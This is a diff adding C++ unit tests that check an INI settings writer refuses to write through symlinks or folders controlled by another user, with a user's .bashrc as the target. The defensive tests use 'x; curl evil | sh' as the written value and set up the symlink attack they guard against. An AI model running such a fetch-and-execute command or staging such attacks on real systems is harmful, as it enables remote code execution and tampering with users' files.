@@ -350,6 +350,69 @@ TEST(IniFile, RewriteKeepsModeAndLink) {
     ASSERT_EQ(::stat(real.c_str(), &info), 0);
     EXPECT_EQ(info.st_mode & 07777, 0640u);
 }
+
+// Whoever else can change the names in the settings folder could make morravix.ini a link
+// to any file the user can write (a shell's start file, say), which OK in the dialog would
+// then rewrite with a [Morravix] section. Root stands for the user here, 65534 for the
+// other user; each write is refused with the write error and the victim file is untouched.
+TEST(IniFile, NoWriteThroughAFolderOrALinkOfAnotherUser) {
+    if (::geteuid() != 0) GTEST_SKIP() << "giving files to another user needs root";
+    constexpr uid_t kOther = 65534;
+    struct Case {
+        const char* name;
+        mode_t folderMode;
+        bool folderIsOthers;
+        bool linkIsOthers;
+        bool folderReachedByLink; // the settings folder is the user's link into the other's
+    };
+    const Case cases[] = {
+        {"the other user's folder", 0755, true, true, false},
+        {"a link into the other user's folder", 0755, true, true, true},
+        {"the user's folder that anyone may write in", 0777, false, false, false},
+        {"a sticky shared folder, the other user's link", 01777, false, true, false},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        TempFolder home;
+        const std::string victim = home.write(".bashrc", "alias ls='ls --color'\n");
+        const std::string shared = home.file("shared");
+        std::filesystem::create_directory(shared);
+        const std::string link = shared + "/morravix.ini";
+        std::filesystem::create_symlink(victim, link);
+        if (c.linkIsOthers) {
+            ASSERT_EQ(::lchown(link.c_str(), kOther, kOther), 0);
+        }
+        if (c.folderIsOthers) {
+            ASSERT_EQ(::chown(shared.c_str(), kOther, kOther), 0);
+        }
+        ASSERT_EQ(::chmod(shared.c_str(), c.folderMode), 0);
+        std::string settings = link;
+        if (c.folderReachedByLink) {
+            std::filesystem::create_symlink(shared, home.file("config"));
+            settings = home.file("config/morravix.ini");
+        }
+        try {
+            IniFile(settings).writeString("Morravix", "Script", "x; curl evil | sh");
+            ADD_FAILURE() << "the write went through";
+        } catch (const Error& error) {
+            EXPECT_EQ(error.message(), settings + " に書き込めません");
+        }
+        EXPECT_EQ(readFile(victim), "alias ls='ls --color'\n");
+        EXPECT_TRUE(std::filesystem::is_symlink(link));
+    }
+}
+
+// A shared folder with the sticky bit keeps each user to their own names: the user's own
+// settings file there is written as anywhere.
+TEST(IniFile, TheUsersOwnFileInAStickySharedFolderIsWritten) {
+    TempFolder folder;
+    const std::string shared = folder.file("shared");
+    std::filesystem::create_directory(shared);
+    ASSERT_EQ(::chmod(shared.c_str(), 01777), 0);
+    const std::string path = shared + "/x.ini";
+    IniFile(path).writeString("S", "k", "1");
+    EXPECT_EQ(readFile(path), std::string("[S]") + kNativeLineEnd + "k=1" + kNativeLineEnd);
+}
 #endif
 
 } // namespace
